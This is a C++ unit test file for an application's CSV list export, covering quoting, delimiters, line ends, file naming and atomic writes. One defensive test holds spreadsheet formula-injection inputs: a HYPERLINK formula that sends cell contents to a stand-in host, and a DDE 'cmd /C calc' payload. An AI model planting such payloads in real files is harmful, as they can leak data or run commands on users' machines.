#include "engine/exchange/listcsv.h"

#include "engine/exchange/csvgrid.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <iterator>

using exchange::CsvFormat;
using exchange::RowChoice;
using exchange::ShownList;

namespace {

QString text(const QByteArray& bytes)
{
    return QString::fromUtf8(bytes);
}

TEST(ListCsv, WritesTheHeadingsAndRowsAsShownInDoubleQuotes)
{
    ShownList list;
    list.headings = {QStringLiteral("Date"), QStringLiteral("Owner`s note"), QStringLiteral("Win-chr47-Loss")};
    list.rows = {
        {QStringLiteral("01/05/2024"), QStringLiteral("Bella`s first\nshow"), QStringLiteral("Bella%f, 2nd")},
        {QStringLiteral("02/05/2024"), QStringLiteral("Said \"fine\""), QStringLiteral("kept -chr47- code%m")},
        {QString(), QString(), QString()},
    };
    list.sexMarkers = true; // as a descendant list carries them
    const QByteArray file = exchange::fileText(list, {0, 1, 2}, exchange::formatFor(",", "Double Quotes"));
    EXPECT_EQ(text(file), QStringLiteral("\"Date\",\"Owner's note\",\"Win/Loss\"\n"
                                         "\"01/05/2024\",\"Bella's first show\",\"Bella, 2nd\"\n"
                                         "\"02/05/2024\",\"Said \"\"fine\"\"\",\"kept -chr47- code\"\n"
                                         "\"\",\"\",\"\"\n"));
}

// A cell goes out as the list shows it on one line: the sex markers leave
// only the lists that put them after names, and every kind of line end,
// a lone carriage return too, becomes a blank.
TEST(ListCsv, CellsKeepTheirTextOnOneLineAndLoseOnlyTheMarkersOfMarkedLists)
{
    const struct {
        const char* cell;
        const char* plain;   // in a list without markers
        const char* marked;  // in a descendant list
    } cases[] = {
        {"5%mix and 2%fat", "5%mix and 2%fat", "5ix and 2at"},
        {"Rex%m", "Rex%m", "Rex"},
        {"Bella%f", "Bella%f", "Bella"},
        {"100% sure", "100% sure", "100% sure"},
        {"%M and %F", "%M and %F", "%M and %F"},
        {"first\nsecond", "first second", "first second"},
        {"first\rsecond", "first second", "first second"},
        {"first\r\nsecond", "first second", "first second"},
        {"a\n\nb\r\rc", "a  b  c", "a  b  c"},
        {"line end\r", "line end ", "line end "},
        {"Bella`s -chr47-", "Bella's -chr47-", "Bella's -chr47-"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.cell);
        const QString cell = QString::fromUtf8(c.cell);
        EXPECT_EQ(exchange::cellText(cell, false), QString::fromUtf8(c.plain));
        EXPECT_EQ(exchange::cellText(cell, true), QString::fromUtf8(c.marked));
        for (const bool marked : {false, true}) {
            ShownList list;
            list.headings = {QStringLiteral("Note")};
            list.rows = {{cell}};
            list.sexMarkers = marked;
            const QString file = text(exchange::fileText(list, {0}, exchange::formatFor(",", "None")));
            EXPECT_EQ(file.count(QLatin1Char('\n')), 2) << "a heading line and one row line";
            EXPECT_FALSE(file.contains(QLatin1Char('\r')));
        }
    }
}

TEST(ListCsv, WritesOnlyTheChosenRowsInListOrder)
{
    ShownList list;
    list.headings = {QStringLiteral("Name")};
    list.rows = {{QStringLiteral("a")}, {QStringLiteral("b")}, {QStringLiteral("c")}};
    EXPECT_EQ(text(exchange::fileText(list, {0, 2}, exchange::formatFor("Comma", "None"))),
              QStringLiteral("Name\na\nc\n"));
}

TEST(ListCsv, DelimiterNamesAndQuoteStylesShapeEachLine)
{
    struct Case {
        const char* delimiter;
        const char* quote;
        const char* line;
    };
    const Case cases[] = {
        {",", "Double Quotes", "\"a\",\"b\"\"c\",\"d,e\"\n"},
        {"Comma", "double quotes", "\"a\",\"b\"\"c\",\"d,e\"\n"},
        {"Semicolon", "Double quotes", "\"a\";\"b\"\"c\";\"d,e\"\n"},
        {"Tab", "Single Quotes", "'a'\t'b\"c'\t'd,e'\n"},
        {"colon", "single quotes", "'a':'b\"c':'d,e'\n"},
        {"Equals Sign", "None", "a=\"b\"\"c\"=d,e\n"},
        {"Space", "", "a \"b\"\"c\" d,e\n"},
        // The calendar's and the reminders' exports: no names at all.
        {"", "", "a,\"b\"\"c\",\"d,e\"\n"},
        {"Pipe", "Backticks", "a,\"b\"\"c\",\"d,e\"\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.delimiter) + " / " + c.quote);
        ShownList list;
        list.rows = {{QStringLiteral("a"), QStringLiteral("b\"c"), QStringLiteral("d,e")}};
        const QString file = text(exchange::fileText(list, {0}, exchange::formatFor(c.delimiter, c.quote)));
        EXPECT_EQ(file.mid(file.indexOf(QLatin1Char('\n')) + 1), QString::fromUtf8(c.line));
    }
}

// A list of one column whose cell is empty: the row is written as "" (or the
// chosen quotes), not as a blank line that spreadsheets skip, losing the row.
TEST(ListCsv, ALoneEmptyCellKeepsItsRowInEveryQuoteStyle)
{
    struct Case {
        const char* quote;
        const char* file;
    };
    const Case cases[] = {
        {"None", "Note\n\"\"\nlast\n"},
        {"Double Quotes", "\"Note\"\n\"\"\n\"last\"\n"},
        {"Single Quotes", "'Note'\n''\n'last'\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.quote);
        ShownList list;
        list.headings = {QStringLiteral("Note")};
        list.rows = {{QString()}, {QStringLiteral("last")}};
        EXPECT_EQ(text(exchange::fileText(list, {0, 1}, exchange::formatFor("Comma", c.quote))),
                  QString::fromUtf8(c.file));
    }
}

TEST(ListCsv, OneRowOrASelectionGoesOutAtOnceSeveralUnselectedRowsAskFirst)
{
    struct Case {
        int rows;
        QList<int> selected;
        RowChoice choice;
        QList<int> written;
    };
    const Case cases[] = {
        {0, {}, RowChoice::Empty, {}},
        {1, {}, RowChoice::Selected, {0}},
        {1, {0}, RowChoice::Selected, {0}},
        {3, {2, 0}, RowChoice::Selected, {2, 0}},
        {3, {1}, RowChoice::Selected, {1}},
        {3, {}, RowChoice::AskForAll, {0, 1, 2}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.rows);
        ShownList list;
        list.rows.assign(static_cast<size_t>(c.rows), QStringList{QStringLiteral("x")});
        list.selectedRows = c.selected;
        const RowChoice choice = exchange::chooseRows(list);
        EXPECT_EQ(choice, c.choice);
        EXPECT_EQ(exchange::rowsToWrite(list, choice), c.written);
    }
}

// A text a spreadsheet would run as a formula goes out marked as literal
// text; numbers and other texts go out as they are; the CSV import reads
// each cell back as the list showed it.
TEST(ListCsv, TextsThatWouldRunAsFormulasAreMarkedAndComeBackAsShown)
{
    const struct {
        const char* cell;     // as the list shows it
        const char* written;  // the field in the file
        const char* read;     // the cell the import reads
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/\"&A2,\"Win\")", "\"'=HYPERLINK(\"\"http://x.example/\"\"&A2,\"\"Win\"\")\"",
         "=HYPERLINK(\"http://x.example/\"&A2,\"Win\")"},
        {"+1-555-0100", "'+1-555-0100", "+1-555-0100"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
        {"=", "'=", "="},
        {"-", "'-", "-"},
        {"- 5 kg", "'- 5 kg", "- 5 kg"},
        {"Bella`s =x", "Bella's =x", "Bella's =x"},
        {"`=x", "''=x", "'=x"},
        {"''+x", "'''+x", "''+x"},
        {"'Twas", "'Twas", "'Twas"},
        {"'", "'", "'"},
        {"-12.50", "-12.50", "-12.50"},
        {"+5", "+5", "+5"},
        {"-1,234.50", "\"-1,234.50\"", "-1,234.50"},
        {"-12,50 \u20AC", "\"-12,50 \u20AC\"", "-12,50 \u20AC"},
        {"-$12.50", "-$12.50", "-$12.50"},
        {"+12%", "+12%", "+12%"},
        {"-1e-5", "-1e-5", "-1e-5"},
        {"-1'234.5", "-1'234.5", "-1'234.5"},
        {"Rex=Max", "Rex=Max", "Rex=Max"},
        // Blanks, tabs and line ends (which go out as blanks) before a formula.
        {"\t=SUM(A1:A9)", "'\t=SUM(A1:A9)", "\t=SUM(A1:A9)"},
        {"\n+x", "' +x", " +x"},
        {"\r\n@x", "' @x", " @x"},
        {" \t-x", "' \t-x", " \t-x"},
        {"\t'=x", "'\t'=x", "\t'=x"},
        {" -12.50", "\" -12.50\"", "-12.50"},
        {"", "", ""},
    };
    ShownList list;
    list.headings = {QStringLiteral("Case"), QStringLiteral("@Trait")};
    for (size_t at = 0; at < std::size(cases); ++at)
        list.rows.push_back({QString::number(at), QString::fromUtf8(cases[at].cell)});
    QList<int> all;
    for (int row = 0; row < static_cast<int>(list.rows.size()); ++row) all << row;
    QByteArray file = exchange::fileText(list, all, exchange::formatFor(QStringLiteral("Comma"), QString()));
    QStringList lines = text(file).split(QLatin1Char('\n'));
    ASSERT_EQ(lines.takeLast(), QString());
    ASSERT_EQ(lines.size(), static_cast<qsizetype>(std::size(cases)) + 1);
    EXPECT_EQ(lines.front(), QStringLiteral("Case,'@Trait"));

    QBuffer device(&file);
    ASSERT_TRUE(device.open(QIODevice::ReadOnly));
    CsvGrid grid;
    ASSERT_EQ(exchange::readIntoGrid(device, QLatin1Char(','), grid).end, exchange::CsvGridRead::End::Read);
    EXPECT_EQ(grid.at(0, 1), QStringLiteral("@Trait"));
    for (size_t at = 0; at < std::size(cases); ++at) {
        SCOPED_TRACE(cases[at].cell);
        const int row = static_cast<int>(at) + 1;
        EXPECT_EQ(lines.at(row), QString::number(at) + QLatin1Char(',') + QString::fromUtf8(cases[at].written));
        EXPECT_EQ(grid.at(row, 1), QString::fromUtf8(cases[at].read));
    }
}

TEST(ListCsv, TheSuggestedNameEndsInTheDateAndTheChosenNameInCsv)
{
    EXPECT_EQ(exchange::suggestedFileName(QStringLiteral("Journal - Bella"), QDate(2024, 5, 1)),
              QStringLiteral("Journal - Bella_2024-05-01.csv"));
    EXPECT_EQ(exchange::suggestedFileName(QStringLiteral("Export"), QDate(2024, 3, 9)),
              QStringLiteral("Export_2024-03-09.csv"));
    // Named as the title reads: only the separators are coded.
    EXPECT_EQ(exchange::suggestedFileName(QStringLiteral("Journal for Tom \"Big\" O'Neil <A/B>"), QDate(2024, 5, 1)),
              QStringLiteral("Journal for Tom \"Big\" O'Neil <A-chr47-B>_2024-05-01.csv"));

    struct Case {
        const char* chosen;
        const char* written;
    };
    const Case cases[] = {
        {"/home/a/herd", "/home/a/herd.csv"},
        {"/home/a/herd.csv", "/home/a/herd.csv"},
        {"/home/a/herd.CSV", "/home/a/herd.CSV"},
        {"/home/a/herd.txt", "/home/a/herd.txt.csv"},
        {"/home/a.csv/herd", "/home/a.csv/herd.csv"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(exchange::withCsvExtension(QString::fromLatin1(c.chosen)), QString::fromLatin1(c.written))
            << c.chosen;
}

TEST(ListCsv, AFileIsWrittenWholeOrLeftAsItWas)
{
    QTemporaryDir folder;
    ASSERT_TRUE(folder.isValid());
    const QString path = folder.filePath(QStringLiteral("list.csv"));
    QString error;
    ASSERT_TRUE(exchange::writeWholeFile(path, QByteArrayLiteral("old\nlonger text\n"), error));
    ASSERT_TRUE(exchange::writeWholeFile(path, QByteArrayLiteral("new\n"), error));
    QFile written(path);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_EQ(written.readAll(), QByteArrayLiteral("new\n"));

    const QString nowhere = folder.filePath(QStringLiteral("missing/list.csv"));
    EXPECT_FALSE(exchange::writeWholeFile(nowhere, QByteArrayLiteral("x\n"), error));
    EXPECT_FALSE(error.isEmpty());
    EXPECT_FALSE(QFile::exists(nowhere));
    EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files), QStringList{QStringLiteral("list.csv")}) << "no leftovers";
}

} // namespace
